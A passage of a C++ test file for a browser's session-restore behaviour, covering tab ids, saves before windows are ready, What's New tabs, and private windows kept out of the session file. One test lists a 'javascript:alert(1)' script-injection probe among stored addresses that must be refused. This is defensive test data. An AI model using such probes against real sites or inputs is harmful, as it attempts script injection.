    EXPECT_EQ(app.webview(mine)["visible"], Value(true));
    EXPECT_EQ(app.webview(mine)["focused"], Value(true));
    // The restored tabs wait for their activation, without a page.
    for (const auto& t : *tabs.as_array()) {
      if (t["id"] != Value(mine)) {
        EXPECT_TRUE(app.webview(*t["id"].as_string()).is_null());
      }
    }
  }
}

// Restored tabs take ids of their own: after a restore of several windows
// a new tab's id and every id over all windows are distinct.
TEST(WindowsApp, RestoredAndNewTabsHaveDistinctIds) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.write_session_file("{\"windows\":[" + restorable_window(0, 3) + "," + restorable_window(10, 4) + "," +
                         restorable_window(20, 2) + "]}");
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  app.ok("main", "create_tab", args(R"({"url":"new-main.example"})"));
  std::vector<std::string> ids;
  for (const std::string window : {"window-3", "window-4"}) {
    EXPECT_EQ(app.ok(window, "browser_ui_ready"), Value("staged"));
    app.ok(window, "create_tab", args(R"({"url":"new.example"})"));
  }
  for (const std::string window : {"main", "window-3", "window-4"}) {
    for (const auto& id : tab_ids(app.ok(window, "get_tabs"))) ids.push_back(id);
  }
  ASSERT_EQ(ids.size(), 12u);
  std::sort(ids.begin(), ids.end());
  EXPECT_EQ(std::adjacent_find(ids.begin(), ids.end()), ids.end()) << "two tabs share an id";
}

// A window whose interface laid it out (its strip exists) but has not yet
// reported ready shows none of its staged tabs: a save in that gap keeps
// them, for the further windows of a restore and for a tab moved into a new
// window alike.
TEST(WindowsApp, ASaveBeforeAWindowIsReadyKeepsItsStagedTabs) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.write_session_file("{\"windows\":[" + restorable_window(0, 2) + "," + restorable_window(10, 2) + "," +
                         restorable_window(20, 1) + "]}");
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  app.ok("window-3", "set_chrome_height", args(R"({"height":80})"));
  app.engine(args(R"({"event":"resized","window":"window-4","width":900,"height":700})"));
  app.ok("main", "activate_tab", Value(json::Object{{"tabId", tab_ids(app.ok("main", "get_tabs"))[0]}}));
  auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  ASSERT_EQ(file->windows.size(), 3u);
  EXPECT_EQ(file->windows[1].tabs.size(), 2u);
  EXPECT_EQ(file->windows[2].tabs.at(0).url, "https://s20.example/");

  const std::string moved = tab_ids(app.ok("main", "get_tabs"))[1];
  const std::string label = *app.ok("main", "move_tab_to_new_window", Value(json::Object{{"tabId", moved}})).as_string();
  app.ok(label, "set_chrome_height", args(R"({"height":80})"));
  app.ok("main", "activate_tab", Value(json::Object{{"tabId", tab_ids(app.ok("main", "get_tabs"))[0]}}));
  file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  ASSERT_EQ(file->windows.size(), 4u);
  // The moved tab is saved in its new window, whose strip holds it at once.
  EXPECT_TRUE(std::ranges::any_of(file->windows, [](const SessionWindow& w) {
    return w.tabs.size() == 1 && w.tabs[0].url == "https://s1.example/";
  }));
}

// A saved tab whose address names no page comes back, in its place, at the
// refusal page that says why: nothing is loaded, searched or handed on, and
// the next save keeps it. In the first window and in a further one alike.
TEST(WindowsApp, ASavedTabThatNamesNoPageComesBackRefusedAndKept) {
  const std::vector<std::string> stored = {"mailto:ann@example.test", "tel:+4930123456", "magnet:?xt=urn:btih:abc",
                                           "localhost:8741/page", "two words", "javascript:alert(1)"};
  auto window_of = [&](const std::string& first) {
    json::Array tabs{Value(json::Object{{"url", Value(first)}})};
    for (const auto& url : stored) tabs.push_back(Value(json::Object{{"url", Value(url)}}));
    tabs.push_back(Value(json::Object{{"url", Value("  ")}}));
    return Value(json::Object{{"tabs", Value(std::move(tabs))}});
  };
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.write_session_file(json::write(
      Value(json::Object{{"windows", Value(json::Array{window_of("https://a.example/"), window_of("https://b.example/")})}})));
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  EXPECT_EQ(app.ok("window-3", "browser_ui_ready"), Value("staged"));
  for (const std::string window : {"main", "window-3"}) {
    const Value tabs = app.ok(window, "get_tabs");
    ASSERT_EQ(tabs.as_array()->size(), stored.size() + 1) << window;
    for (std::size_t i = 0; i < stored.size(); ++i) {
      const Value& tab = tabs[i + 1];
      EXPECT_EQ(tab["url"], Value(stored[i])) << window;
      EXPECT_EQ(tab["target"], Value(json::Object{{"kind", Value("failed")}, {"url", Value(stored[i])},
                                                  {"reason", Value("refused")}}))
          << window;
      // Shown, it still loads nothing.
      app.ok(window, "activate_tab", Value(json::Object{{"tabId", tab["id"]}}));
      EXPECT_TRUE(app.webview(*tab["id"].as_string()).is_null()) << stored[i];
    }
  }
  const auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  ASSERT_EQ(file->windows.size(), 2u);
  for (const auto& w : file->windows) {
    ASSERT_EQ(w.tabs.size(), stored.size() + 1);
    for (std::size_t i = 0; i < stored.size(); ++i) EXPECT_EQ(w.tabs[i + 1].url, stored[i]);
  }
}

TEST(WindowsApp, ALongStripComesBackWhole) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.write_session_file("{\"windows\":[" + restorable_window(0, 71) + "]}");
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  auto tabs = app.ok("main", "get_tabs");
  ASSERT_EQ(tabs.as_array()->size(), 71u);
  EXPECT_EQ(active_tab(tabs), "https://s70.example/");
  // Only the active tab has a page; the others wait for their activation.
  EXPECT_TRUE(app.webview(*tabs[0]["id"].as_string()).is_null());
  // The next save keeps every tab.
  app.ok("main", "activate_tab", Value(json::Object{{"tabId", tabs[0]["id"]}}));
  auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  ASSERT_EQ(file->windows.size(), 1u);
  EXPECT_EQ(file->windows[0].tabs.size(), 71u);
}

TEST(WindowsApp, StartupWithoutASession) {
  struct Case {
    std::optional<std::string> previous;
    std::string session;
    std::string first_url;
  };
  const Case cases[] = {
      {std::nullopt, "", "parvello//newtab"},
      {"1.0.0-preview.13", "{\"windows\":[{\"tabs\":[{\"url\":\" \"},{\"url\":\"\"}]}]}", "parvello//newtab"},
      {"1.0.0-preview.12", "not json", "parvello//whatsnew"},
  };
  for (const auto& c : cases) {
    fs::testing::TestDir dir;
    testing::AppOptions options;
    options.previous_version = c.previous;
    WindowsApp app(dir.path(), options);
    ASSERT_TRUE(app.start());
    if (!c.session.empty()) app.write_session_file(c.session);
    EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("fresh"));
    auto tabs = app.ok("main", "get_tabs");
    ASSERT_EQ(tabs.as_array()->size(), 1u);
    EXPECT_EQ(tabs[0]["url"], Value(c.first_url));
    EXPECT_EQ(active_tab(tabs), c.first_url);
    EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("existing"));
    EXPECT_EQ(app.ok("main", "get_tabs").as_array()->size(), 1u);
    EXPECT_EQ(app.ok("main", "create_private_window"), Value("window-3"));
    EXPECT_EQ(app.ok("window-3", "browser_ui_ready"), Value("fresh"));
    EXPECT_EQ(app.ok("window-3", "get_tabs")[0]["url"], Value("parvello//newtab"));
  }
}

TEST(WindowsApp, RestoredSessionAfterAnUpdateAddsWhatsNewOnce) {
  fs::testing::TestDir dir;
  testing::AppOptions options;
  options.previous_version = "1.0.0-preview.12";
  WindowsApp app(dir.path(), options);
  ASSERT_TRUE(app.start());
  app.write_session_file("{\"tabs\":[{\"url\":\"https://a.example/\"},{\"url\":\"parvello//whatsnew\"}]}");
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tabs.as_array()->size(), 2u);
  EXPECT_EQ(active_tab(tabs), "parvello//whatsnew");
}

// What's New after an update waits behind a tab the user is on when the
// window's interface reports ready, or made while the restore ran; it never
// takes the front from it.
TEST(WindowsApp, WhatsNewAfterAnUpdateLeavesTheUsersTabInFront) {
  enum class When { BeforeTheInterfaceIsReady, WhileTheRestoreRuns };
  for (const When when : {When::BeforeTheInterfaceIsReady, When::WhileTheRestoreRuns}) {
    SCOPED_TRACE(static_cast<int>(when));
    fs::testing::TestDir dir;
    testing::AppOptions options;
    options.previous_version = "1.0.0-preview.12";
    WindowsApp app(dir.path(), options);
    ASSERT_TRUE(app.start());
    auto content = content_webviews_of(app.host());
    ASSERT_TRUE(content);
    const auto build = content->build;
    bool restored = false;
    if (when == When::WhileTheRestoreRuns) {
      app.write_session_file("{\"windows\":[" + restorable_window(0, 2, 1) + "]}");
      content->build = restoring_during_first_build(build, restored);
    }
    const Value made = app.ok("main", "create_tab", args(R"({"url":"https://mine.example/"})"));
    content->build = build;
    EXPECT_EQ(restored, when == When::WhileTheRestoreRuns);
    if (when == When::BeforeTheInterfaceIsReady) {
      EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("existing"));
    }

    const Value tabs = app.ok("main", "get_tabs");
    std::size_t notes = 0;
    for (const auto& t : *tabs.as_array()) {
      if (t["url"] == Value("parvello//whatsnew")) ++notes;
    }
    EXPECT_EQ(notes, 1u);
    EXPECT_EQ(active_tab(tabs), "https://mine.example/");
    const std::string mine = *made["id"].as_string();
    EXPECT_EQ(app.state().strips.with([&](auto& s) { return strip_for_window(s, "main").active_tab; }), mine);
    EXPECT_EQ(app.webview(mine)["visible"], Value(true));
  }
}

TEST(WindowsApp, SessionFileKeepsOnlyRecordKeepingWindows) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  app.ok("main", "create_private_window");
  app.ok("window-3", "create_tab", args(R"({"url":"secret.example"})"));
  app.ok("main", "create_window");
  app.ok("window-4", "create_tab", args(R"({"url":"b.example"})"));
  SessionTab popup_tab;
  popup_tab.url = StoredAddress::kept("https://c.example/");
  popup_tab.active = true;
  auto popup = create_browser_window(
      app.host(), WindowRequest{ProfileId{"default"}, SessionId{"default-normal"}, true, WindowKind::Popup},
      {popup_tab});
  ASSERT_TRUE(popup);
  EXPECT_EQ(app.ok(*popup, "browser_ui_ready"), Value("staged"));
  EXPECT_EQ(app.ok(*popup, "window_info")["chrome"], Value("minimal"));
  EXPECT_EQ(app.call(*popup, "create_tab").error(), "this window does not take new tabs");

  auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  ASSERT_EQ(file->windows.size(), 2u);
  EXPECT_EQ(file->windows[0].tabs.at(0).url, "https://a.example/");
  EXPECT_EQ(file->windows[1].tabs.at(0).url, "https://b.example/");
  EXPECT_EQ(app.session_file()->find("secret"), std::string::npos);

  // A destroyed window leaves the file at once.
  app.engine(args(R"({"event":"destroyed","window":"window-4"})"));
  file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  EXPECT_EQ(file->windows.size(), 1u);
  EXPECT_FALSE(is_registered_browser_window(app.state(), "window-4"));
}

// A window whose only tab waits for a page's link to commit (a link opened
// in a new window) is the user's window: the session keeps it, before its
// interface is ready and after, with the tab at the blank page it shows and
// never at the link's address, and a start after a kill brings it back.
// Beside a tab that keeps an address, a waiting tab still stays out.
TEST(WindowsApp, AWindowWaitingOnAPagesLinkStaysInTheSession) {
  const auto urls = [](const SessionWindow& w) {
    std::vector<std::string> out;
    for (const auto& t : w.tabs) out.push_back(t.url.text());
    return out;
  };
  fs::testing::TestDir dir;
  {
    WindowsApp app(dir.path());
    ASSERT_TRUE(app.start());
    app.ok("main", "create_tab", args(R"({"url":"https://a.example/"})"));
    app.ok("main", "open_stored_address", args(R"({"url":"https://b.example/link","fromPage":true})"));
    SessionTab link;
    link.url = StoredAddress::kept("https://files.example/slow");
    link.active = true;
    link.source = AddressSource::Page;
    auto made = create_browser_window(
        app.host(), WindowRequest{ProfileId{"default"}, std::nullopt, false, WindowKind::Normal}, {link});
    ASSERT_TRUE(made);
    for (const bool ready : {false, true}) {
      SCOPED_TRACE(ready);
      if (ready) {
        EXPECT_EQ(app.ok(*made, "browser_ui_ready"), Value("staged"));
        EXPECT_EQ(app.ok(*made, "get_tabs")[0]["url"], Value(""));
      }
      save_session(app.host());
      const auto text = app.session_file();
      ASSERT_TRUE(text);
      const auto file = parse_session_file(*text);
      ASSERT_TRUE(file);
      ASSERT_EQ(file->windows.size(), 2u);
      EXPECT_EQ(urls(file->windows[0]), std::vector<std::string>{"https://a.example/"});
      EXPECT_EQ(urls(file->windows[1]), std::vector<std::string>{"about:blank"});
      EXPECT_EQ(text->find("files.example"), std::string::npos) << *text;
      EXPECT_EQ(text->find("b.example"), std::string::npos) << *text;
    }
  }
  WindowsApp again(dir.path());
  ASSERT_TRUE(again.start());
  EXPECT_EQ(again.ok("main", "browser_ui_ready"), Value("restored"));
  EXPECT_EQ(again.window_labels(), (std::vector<std::string>{"main", "window-3"}));
  EXPECT_EQ(again.ok("window-3", "browser_ui_ready"), Value("staged"));
  const Value tabs = again.ok("window-3", "get_tabs");
  ASSERT_EQ(tabs.as_array()->size(), 1u);
  EXPECT_EQ(tabs[0]["url"], Value("about:blank"));
  EXPECT_EQ(tabs[0]["title"], Value("about:blank"));
}

// Whatever the user does before the interface reports ready (a tab made in
// the window, a window opened with a tab, a private window whose interface
// reports first, an exit), no save loses the
// session the start found: the file keeps it beside the user's tab, and the
// restore brings it back from what the start read, not from the file the
// save wrote, so no tab comes back twice.
TEST(WindowsApp, ASaveBeforeTheRestoreKeepsTheSavedSession) {
  const auto urls = [](const std::optional<std::string>& text) {
    std::vector<std::string> out;
    if (!text) return out;
    auto file = parse_session_file(*text);
    if (!file) return out;
    for (const auto& w : file->windows) {
      for (const auto& t : w.tabs) out.push_back(t.url.text());
    }
    std::sort(out.begin(), out.end());
    return out;
  };
  const std::vector<std::string> everything = {"https://mine.example/", "https://s0.example/", "https://s1.example/",
                                               "https://s10.example/", "https://s11.example/", "https://s2.example/"};
  enum class Gap { TabInTheWindow, TabInANewWindow, PrivateWindowReadyFirst, Exit };
  for (const Gap gap : {Gap::TabInTheWindow, Gap::TabInANewWindow, Gap::PrivateWindowReadyFirst, Gap::Exit}) {
    SCOPED_TRACE(static_cast<int>(gap));
    fs::testing::TestDir dir;
    {
      WindowsApp app(dir.path());
      app.write_session_file("{\"windows\":[" + restorable_window(0, 3, 1) + "," + restorable_window(10, 2) + "]}");
      ASSERT_TRUE(app.start());
      const std::string window = gap == Gap::TabInANewWindow ? *app.ok("main", "create_window").as_string() : "main";
      app.ok(window, "create_tab", args(R"({"url":"https://mine.example/"})"));
      if (gap == Gap::PrivateWindowReadyFirst) {
        // A private window keeps nothing: the saved session is not its to take.
        const std::string mask = *app.ok("main", "create_private_window").as_string();
        EXPECT_EQ(app.ok(mask, "browser_ui_ready"), Value("fresh"));
        EXPECT_EQ(app.ok(mask, "get_tabs").as_array()->size(), 1u);
      }
      EXPECT_EQ(urls(app.session_file()), everything);
      if (gap == Gap::Exit) {
        ASSERT_TRUE(app.session().exit());
        EXPECT_EQ(urls(app.session_file()), everything);
      } else {
        const auto before = app.window_labels();
        EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
        const Value tabs = app.ok(window, "get_tabs");
        EXPECT_EQ(active_tab(tabs), "https://mine.example/");
        EXPECT_EQ(tabs.as_array()->size(), window == "main" ? 4u : 1u);
        for (const auto& label : app.window_labels()) {
          if (std::ranges::find(before, label) == before.end()) {
            EXPECT_EQ(app.ok(label, "browser_ui_ready"), Value("staged"));
          }
        }
        save_session(app.host());
        EXPECT_EQ(urls(app.session_file()), everything);
      }
    }
    if (gap != Gap::Exit) continue;
    // The next start brings back every tab, the one made before the exit too.
    WindowsApp again(dir.path());
    ASSERT_TRUE(again.start());
    EXPECT_EQ(again.ok("main", "browser_ui_ready"), Value("restored"));
    std::vector<std::string> reopened;
    for (const auto& label : again.window_labels()) {
      if (label != "main") {
        EXPECT_EQ(again.ok(label, "browser_ui_ready"), Value("staged"));
      }
      const Value tabs = again.ok(label, "get_tabs");
      for (const auto& t : *tabs.as_array()) reopened.push_back(*t["url"].as_string());
    }
    std::sort(reopened.begin(), reopened.end());
    EXPECT_EQ(reopened, everything);
  }
}

TEST(WindowsApp, ExitKeepsEveryWindowInTheSession) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  app.ok("main", "create_window");
  app.ok("window-3", "create_tab", args(R"({"url":"b.example"})"));
  ASSERT_TRUE(app.session().exit());
  auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  EXPECT_EQ(file->windows.size(), 2u);
}

}  // namespace
}  // namespace parvello
